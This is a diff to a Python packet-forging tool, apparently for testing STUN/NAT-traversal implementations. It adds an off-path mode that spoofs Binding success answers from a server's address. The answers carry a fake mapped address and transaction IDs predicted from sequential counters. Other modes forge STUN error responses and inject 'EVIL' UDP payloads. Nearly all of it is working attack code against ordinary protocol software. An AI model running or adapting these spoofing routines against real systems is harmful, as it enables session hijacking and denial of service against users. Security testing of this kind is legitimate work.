@@ -11,6 +11,11 @@ Modes:
       every STUN request seen from client to peer is answered, from the
       request's destination, with a forged 400 and a forged 487 (same id, no
       MESSAGE-INTEGRITY)
+  server-seq --server IP:PORT --dst IP:PORT --seconds S
+      off-path forged Binding answers from the server's address to dst, with
+      XOR-MAPPED-ADDRESS 198.18.0.66:666; ids: the first 64 that sequential
+      counters from 0x51565050, 0x14702580, 0x3690 would give, then 64 random
+      ones, repeated for the given time
   server-onpath --client IP --server IP:PORT --fake IP:PORT --seconds S
       every STUN request seen from client to server is answered at once from
       the fake address, with the right id and XOR-MAPPED-ADDRESS 198.18.0.66:666
@@ -95,7 +100,7 @@ def hostport(text):
 
 def main():
     ap = argparse.ArgumentParser()
-    ap.add_argument("mode", choices=["inject", "check-errors", "server-onpath"])
+    ap.add_argument("mode", choices=["inject", "check-errors", "server-seq", "server-onpath"])
     ap.add_argument("--src")
     ap.add_argument("--ports")
     ap.add_argument("--dst")
@@ -115,6 +120,17 @@ def main():
             for p in ports:
                 send_udp(raw, a.src, p, dst, dport, b"EVIL", "user")
             time.sleep(0.02)
+    elif a.mode == "server-seq":
+        server, sport_ = hostport(a.server)
+        dst, dport = hostport(a.dst)
+        ids = [struct.pack("<III", (0x51565050 + i) & 0xFFFFFFFF, (0x14702580 + i) & 0xFFFFFFFF, 0x3690 + i)
+               for i in range(64)]
+        ids += [os.urandom(12) for _ in range(64)]
+        end = time.monotonic() + a.seconds
+        while time.monotonic() < end:
+            for tid in ids:
+                send_udp(raw, server, sport_, dst, dport, stun_success_mapped(tid, "198.18.0.66", 666), "mapped")
+            time.sleep(0.01)
     elif a.mode == "check-errors":
         for src, sport, dst, dport, payload in sniff(a.seconds):
             if src == a.client and dst == a.peer and is_request(payload):
